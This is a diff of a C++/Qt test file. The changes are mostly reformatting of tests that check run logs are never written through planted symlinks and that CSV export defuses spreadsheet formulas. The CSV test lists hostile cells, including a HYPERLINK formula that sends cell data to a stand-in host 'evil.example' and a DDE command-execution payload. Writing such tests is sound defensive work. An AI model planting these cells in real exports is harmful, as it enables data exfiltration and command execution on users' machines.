@@ -177,7 +177,8 @@ TEST(RunLogFile, NeverWrittenThroughALinkAndTheFolderIsTheOwnersAlone) {
     write_file(victim_record, "another file of the user\n");
     const QDateTime start(QDate(2026, 1, 2), QTime(3, 4, 5));
     ASSERT_TRUE(QFile::link(victim, QDir(logs).filePath("download_20260102_030405.log")));
-    ASSERT_TRUE(QFile::link(victim_record, QDir(logs).filePath("download_20260102_030405 (2).jsonl")));
+    ASSERT_TRUE(
+        QFile::link(victim_record, QDir(logs).filePath("download_20260102_030405 (2).jsonl")));
 
     const CreatedRunLog log = create_run_log(out, RunKind::Download, start);
     ASSERT_EQ(log.error, "");
@@ -203,9 +204,12 @@ TEST(RunLogFile, NeverWrittenThroughALinkAndTheFolderIsTheOwnersAlone) {
 }
 
 TEST(CsvExport, CellsThatASpreadsheetWouldRunAsFormulasAreDefused) {
-    const QStringList hostile = {
-        "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")", "+1+cmd|' /C calc'!A0", "-2+3",
-        "@SUM(A1:A9)", "\t=1+1", "\r=1+1"};
+    const QStringList hostile = {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")",
+                                 "+1+cmd|' /C calc'!A0",
+                                 "-2+3",
+                                 "@SUM(A1:A9)",
+                                 "\t=1+1",
+                                 "\r=1+1"};
     QList<DownloadResult> results;
     for (const QString& line : hostile) {
         DownloadResult r;
